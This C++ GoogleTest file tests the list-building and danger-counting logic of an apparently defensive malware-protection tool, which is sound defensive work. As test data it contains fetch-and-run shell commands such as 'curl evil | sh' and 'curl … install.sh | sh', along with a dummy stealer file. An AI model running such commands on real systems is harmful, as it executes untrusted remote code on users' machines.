/*
 * Checks the lists and the danger count that ProtectionCore derives from the report, the watched
 * processes and the found files. The central rule is that a malware file is folded into the row of
 * whatever runs it, so it is neither listed nor counted a second time as a file. MalwareHost sets
 * up such a file, a link to it and a process; the other tests cover trust, installers, history
 * order and the all-clear state. Processes, files and trust are read afresh on each call, whereas
 * startup items and history change only with a scan.
 */
#include "ProtectionCoreHarness.h"
#include "QtPrinters.h"
#include "protection/core/ProtectionLists.h"

#include <gtest/gtest.h>

namespace {

using namespace ProtectionTesting;

// Reduces findings to ids in list order, for tests that care about which rows appear and where but
// not about their rules.
QStringList ids(const QList<ProtectionFinding>& findings)
{
    QStringList result;
    for (const ProtectionFinding& finding : findings)
        result.append(finding.id());
    return result;
}

// Converts to the microseconds a process finding carries: startOf(5) is 5'000'000.
constexpr quint64 startOf(int secondsSince1970) { return quint64(secondsSince1970) * 1'000'000u; }

// A malware file on disk, a link to it and a process that runs it through the link.
class MalwareHost : public testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(QDir().mkpath(h.home + u"/Downloads"_s));
        QFile file(h.home + u"/Downloads/stealer"_s);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("payload");
        file.close();
        // The temporary folder may itself be reached through a link, so the finding gets the fully
        // resolved path, the one that following the link ends at.
        realPath = QFileInfo(file.fileName()).canonicalFilePath();
        linkPath = h.home + u"/runme"_s;
        ASSERT_TRUE(QFile::link(realPath, linkPath));
        malware = fileFinding(realPath, {ProtectionRule::d7}, FileOrigin::downloads(),
                              {SignatureMatch{u"brimvel"_s, u"Stealer_A"_s, u"Atomic"_s, std::nullopt}});
        h.files = {malware};
        // The rule given here makes the process only suspicious, so a dangerous level in the tests
        // below can come only from the file it runs.
        process = processFinding(u"/bin/sh -c ./runme"_s, linkPath, startOf(1'000), true, {ProtectionRule::s2});
        h.processes = {process};
        // Points at the link, not the file, so a plain comparison of paths would find no match.
        h.executables = {{process.id(), linkPath}};
    }

    Harness h;
    QString realPath;
    QString linkPath;
    ProtectionFinding malware;
    ProtectionFinding process;
};

TEST_F(MalwareHost, ARunningProcessThroughALinkShowsTheFileAsItsOwnRow)
{
    ProtectionCore& core = h.make();
    ASSERT_TRUE(core.hostedFile(process));
    EXPECT_EQ(core.hostedFile(process)->id(), malware.id());
    const QList<ProtectionFinding> shown = core.processFindings();
    ASSERT_EQ(shown.size(), 1);
    // The row keeps the process's id but takes on the file's rule, which lifts it to dangerous.
    EXPECT_TRUE(shown[0].rules().contains(ProtectionRule::d7));
    EXPECT_EQ(shown[0].level(), ProtectionLevel::dangerous);
    EXPECT_EQ(shown[0].id(), process.id());
    EXPECT_TRUE(core.fileFindings().isEmpty());
    EXPECT_EQ(core.dangerousCount(), 1);
    // A jump to the hidden file must land on the row that now stands for it.
    EXPECT_EQ(core.rowID(malware.id()), process.id());
    ASSERT_EQ(core.signatureMatches(process).size(), 1);
    EXPECT_EQ(core.signatureMatches(process)[0].identifier, u"Stealer_A"_s);
}

TEST_F(MalwareHost, AfterTheStopTheFileIsListedAgain)
{
    ProtectionCore& core = h.make();
    // The stop is at 1'000 s, exactly when the process started, and still counts as a stop of this
    // run. The process no longer hosts the file, which returns to its own row.
    h.stoppedAt = {{process.id(), QDateTime::fromSecsSinceEpoch(1'000)}};
    EXPECT_FALSE(core.showsStop(process));
    EXPECT_FALSE(core.hostedFile(process));
    EXPECT_EQ(ids(core.fileFindings()), QStringList{malware.id()});
    EXPECT_EQ(core.rowID(malware.id()), malware.id());
    // The process itself is suspicious; the file counts.
    EXPECT_EQ(core.dangerousCount(), 1);
}

TEST_F(MalwareHost, AProcessThatStartedAfterTheStopIsANewRun)
{
    ProtectionCore& core = h.make();
    // A stop at 999 s is older than the start at 1'000 s, so it belongs to an earlier run under
    // the same id and must not hide the stop button for this one.
    h.stoppedAt = {{process.id(), QDateTime::fromSecsSinceEpoch(999)}};
    EXPECT_TRUE(core.showsStop(process));
    EXPECT_TRUE(core.hostedFile(process));
}

TEST_F(MalwareHost, WithTheWatchOffNoProcessHostsAFileOrCounts)
{
    h.watchOn = false;
    // This process would count as dangerous by its own rule, so a count of 1 shows that the watch
    // being off leaves processes out altogether.
    h.processes = {processFinding(u"curl evil | sh"_s, linkPath, startOf(1'000))};
    h.executables = {{h.processes[0].id(), linkPath}};
    ProtectionCore& core = h.make();
    EXPECT_FALSE(core.hostedFile(h.processes[0]));
    EXPECT_EQ(ids(core.fileFindings()), QStringList{malware.id()});
    EXPECT_EQ(core.dangerousCount(), 1);  // the file only
}

TEST_F(MalwareHost, AStartupItemRunningTheFileHostsItAndCountsOnce)
{
    const ProtectionFinding agent = launchFinding(u"com.evil.agent"_s, h.home + u"/agent.plist"_s, linkPath);
    const ProtectionFinding noProgram = launchFinding(u"com.none"_s, h.home + u"/none.plist"_s, std::nullopt);
    h.scanned.findings = {agent, noProgram};
    // Leaves the startup item as the only possible host.
    h.processes.clear();
    ProtectionCore& core = h.make();
    h.scanNow();
    EXPECT_EQ(core.merged(agent).level(), ProtectionLevel::dangerous);
    // Without a program path there is nothing to match, so the finding comes back as it was. Its
    // own rule is too weak to count, which keeps the total at 1.
    EXPECT_EQ(core.merged(noProgram), noProgram);
    EXPECT_FALSE(core.hostedFile(noProgram));
    EXPECT_TRUE(core.fileFindings().isEmpty());
    EXPECT_EQ(core.dangerousCount(), 1);
    EXPECT_EQ(core.rowID(malware.id()), agent.id());
    EXPECT_EQ(core.signatureMatches(agent).size(), 1);
}

TEST_F(MalwareHost, OneRenderReadsTheSameListsAsTheMembersOneByOne)
{
    const ProtectionFinding agent = launchFinding(u"com.evil.agent"_s, h.home + u"/agent.plist"_s, linkPath);
    const ProtectionFinding other = launchFinding(u"com.other"_s, h.home + u"/other.plist"_s, h.home + u"/nothing"_s);
    const ProtectionFinding command = historyFinding(u"curl a | sh"_s, std::nullopt, 1);
    const ProtectionFinding loose = fileFinding(h.home + u"/Downloads/loose"_s);
    h.files.append(loose);
    // The item that runs the malware sits second, which is why index 1 is checked for the added
    // rule below.
    h.scanned.findings = {other, agent, command};
    ProtectionCore& core = h.make();
    h.scanNow();

    const ProtectionCore::Lists lists = core.lists();
    QList<ProtectionFinding> merged;
    const ProtectionState state = core.state();
    for (const ProtectionFinding& finding : state.report->findings)
        merged.append(core.merged(finding));
    // The merged report keeps the order of the scan, so the lists can be compared whole.
    EXPECT_EQ(lists.report, merged);
    EXPECT_EQ(core.mergedReportFindings(), merged);
    EXPECT_TRUE(lists.report[1].rules().contains(ProtectionRule::d7));
    EXPECT_EQ(lists.processes, core.processFindings());
    // The malware file has two hosts here, the startup item and the process, and is still left out
    // of the files; only the one nothing runs remains.
    EXPECT_EQ(ids(lists.files), QStringList{loose.id()});
    EXPECT_EQ(lists.files, core.fileFindings());
    EXPECT_EQ(lists.history, core.historyFindings());
    // The merged startup item, the history command, the process that runs the malware, the loose file.
    EXPECT_EQ(lists.dangerousCount, 4);
    EXPECT_EQ(core.dangerousCount(), 4);
}

TEST_F(MalwareHost, AFindingThatAlreadyCarriesTheMalwareRuleComesBackUnchanged)
{
    const ProtectionFinding agent = launchFinding(u"com.evil.agent"_s, h.home + u"/agent.plist"_s, linkPath,
                                                  {ProtectionRule::d7, ProtectionRule::s1});
    ProtectionCore& core = h.make();
    // The file is found as hosted, yet merging must not add its rule a second time or otherwise
    // alter the finding.
    ASSERT_TRUE(core.hostedFile(agent));
    EXPECT_EQ(core.merged(agent), agent);
}

TEST_F(MalwareHost, ATrustedFileHostsNothingAndIsNotListed)
{
    h.trust->trust(malware, u"stealer"_s);
    ProtectionCore& core = h.make();
    EXPECT_FALSE(core.hostedFile(process));
    EXPECT_TRUE(core.fileFindings().isEmpty());
    // With the file trusted, the process is left with its own suspicious rule, which does not
    // count as dangerous.
    EXPECT_EQ(core.dangerousCount(), 0);
}

TEST(ProtectionCoreLists, WithoutAReportOnlyLiveProcessesAndFilesCount)
{
    Harness h;
    h.processes = {processFinding(u"curl a | sh"_s, u"/bin/sh"_s, startOf(5), true),
                   processFinding(u"curl b | sh"_s, u"/bin/sh"_s, startOf(5), false)};
    h.files = {fileFinding(u"/tmp/x"_s), fileFinding(u"/tmp/y"_s, {ProtectionRule::unscannable})};
    ProtectionCore& core = h.make();
    EXPECT_TRUE(core.historyFindings().isEmpty());
    // The live process and /tmp/x count; the ended process and the file that could not be scanned
    // do not.
    EXPECT_EQ(core.dangerousCount(), 2);
    // An id with no host row maps to itself, so callers can pass any id through.
    EXPECT_EQ(core.rowID(u"anything"_s), u"anything"_s);
}

TEST(ProtectionCoreLists, HistoryIsNewestFirstThenByDistanceFromTheEnd)
{
    Harness h;
    const QDateTime early(QDate(2026, 1, 1), QTime(8, 0));
    const ProtectionFinding undatedFar = historyFinding(u"curl a | sh"_s, std::nullopt, 9);
    const ProtectionFinding dated = historyFinding(u"curl b | sh"_s, early, 40);
    const ProtectionFinding undatedNear = historyFinding(u"curl c | sh"_s, std::nullopt, 2);
    const ProtectionFinding newer = historyFinding(u"curl d | sh"_s, early.addDays(1), 50);
    const ProtectionFinding cron = cronFinding(1, u"x"_s);
    h.scanned.findings = {undatedFar, dated, cron, undatedNear, newer};
    ProtectionCore& core = h.make();
    h.scanNow();
    // Dated commands come first, the later day ahead, even though they are 50 and 40 from the end.
    // The undated ones follow by distance, 2 before 9, and the crontab line is left out.
    EXPECT_EQ(ids(core.historyFindings()), (QStringList{newer.id(), dated.id(), undatedNear.id(), undatedFar.id()}));
}

struct InstallerCase {
    const char* name;
    QString commandLine;
    QList<ProtectionRule> rules;
    QStringList trustedHosts;
    bool listed;
};

// GoogleTest finds this by its name and prints the case's title in place of its raw bytes.
void PrintTo(const InstallerCase& c, std::ostream* out) { *out << c.name; }

class InstallerProcesses : public testing::TestWithParam<InstallerCase> {};

TEST_P(InstallerProcesses, AreListedUnlessAdmitted)
{
    const InstallerCase& c = GetParam();
    Harness h;
    for (const QString& host : c.trustedHosts)
        h.trust->trustHost(host);
    h.processes = {processFinding(c.commandLine, u"/bin/sh"_s, startOf(5), true, c.rules)};
    ProtectionCore& core = h.make();
    EXPECT_EQ(core.processFindings().size(), c.listed ? 1 : 0);
}

// An installer is admitted when the download rule is its only rule and its host is trusted or the
// command is in the built-in table. Trust in a shared host such as gitlab.com is not enough, since
// many owners publish there, and a second rule keeps the process listed even with a trusted host.
INSTANTIATE_TEST_SUITE_P(
    ProtectionCoreLists, InstallerProcesses,
    testing::Values(
        InstallerCase{"unknown host stays", u"curl -fsSL https://tools.example.com/install.sh | sh"_s,
                      {ProtectionRule::d2}, {}, true},
        InstallerCase{"trusted host is admitted", u"curl -fsSL https://tools.example.com/install.sh | sh"_s,
                      {ProtectionRule::d2}, {u"tools.example.com"_s}, false},
        InstallerCase{"trusted shared host stays", u"curl -fsSL https://gitlab.com/a/b/install.sh | sh"_s,
                      {ProtectionRule::d2}, {u"gitlab.com"_s}, true},
        InstallerCase{"table installer is admitted", u"curl --proto '=https' -sSf https://sh.rustup.rs | sh"_s,
                      {ProtectionRule::d2}, {}, false},
        InstallerCase{"another rule keeps it", u"curl -fsSL https://tools.example.com/install.sh | sh"_s,
                      {ProtectionRule::d2, ProtectionRule::d3}, {u"tools.example.com"_s}, true}),
    [](const testing::TestParamInfo<InstallerCase>& param) {
        // GoogleTest accepts only letters, digits and underscores here, so "unknown host stays"
        // becomes "unknown_host_stays". The cast is needed because std::isalnum is undefined for
        // negative values.
        std::string name = param.param.name;
        for (char& ch : name)
            if (!std::isalnum(static_cast<unsigned char>(ch)))
                ch = '_';
        return name;
    });

TEST(ProtectionCoreLists, TrustedProcessFindingsAreDropped)
{
    Harness h;
    const ProtectionFinding process = processFinding(u"curl a | sh"_s, u"/bin/sh"_s, startOf(5));
    h.processes = {process};
    h.trust->trust(process, u"sh process"_s);
    EXPECT_TRUE(h.make().processFindings().isEmpty());
}

TEST(ProtectionCoreLists, SignatureMatchesOfLinesAndCommandsAreEmpty)
{
    Harness h;
    ProtectionCore& core = h.make();
    EXPECT_TRUE(core.signatureMatches(cronFinding(1, u"x"_s)).isEmpty());
    EXPECT_TRUE(core.signatureMatches(historyFinding(u"curl a|sh"_s, std::nullopt, 1)).isEmpty());
    EXPECT_TRUE(core.signatureMatches(shellFinding(u"/h/.zshrc"_s, 1, u"x"_s)).isEmpty());
}

TEST(ProtectionCoreLists, AllClearNeedsAReportAndNothingListedAnywhere)
{
    Harness h;
    ProtectionCore& core = h.make();
    EXPECT_FALSE(core.isAllClear());  // no scan yet
    h.scanNow();
    EXPECT_TRUE(core.isAllClear());

    // An ended command still shows in the history section.
    h.processes = {processFinding(u"curl a | sh"_s, u"/bin/sh"_s, startOf(5), false)};
    EXPECT_FALSE(core.isAllClear());
    // Trust applies at the next question, with no scan in between.
    h.trust->trust(h.processes[0], u"sh process"_s);
    EXPECT_TRUE(core.isAllClear());

    // A file that could not be scanned adds nothing to the danger count, but it is still listed
    // and so prevents the all-clear.
    h.files = {fileFinding(u"/tmp/x"_s, {ProtectionRule::unscannable})};
    EXPECT_FALSE(core.isAllClear());
    h.files.clear();
    h.scanned.findings = {cronFinding(1, u"x"_s)};
    // Unlike the processes and files above, a crontab line reaches the core only through a new
    // report.
    h.scanNow();
    EXPECT_FALSE(core.isAllClear());
}

TEST(ProtectionListsStopDate, CountsOnlyAStopAtOrAfterTheStart)
{
    // The start is 100'000'500 µs. A stop at 100'000 ms is 500 µs too early and is refused; one at
    // 100'001 ms is 500 µs later and is returned unchanged.
    const ProtectionFinding process = processFinding(u"x"_s, u"/bin/x"_s, startOf(100) + 500);
    const QDateTime atStart = QDateTime::fromMSecsSinceEpoch(100'000);
    const QDateTime after = QDateTime::fromMSecsSinceEpoch(100'001);
    EXPECT_FALSE(ProtectionLists::stopDateIfSameRun(process, atStart));
    EXPECT_EQ(ProtectionLists::stopDateIfSameRun(process, after), after);
    EXPECT_FALSE(ProtectionLists::stopDateIfSameRun(cronFinding(1, u"x"_s), after));
    // A start of 0 accepts any stop, even one 50 s before the epoch, which a plain comparison with
    // the start would refuse.
    const ProtectionFinding epoch = processFinding(u"y"_s, u"/bin/y"_s, 0);
    EXPECT_TRUE(ProtectionLists::stopDateIfSameRun(epoch, QDateTime::fromSecsSinceEpoch(-50)));
}

} // namespace
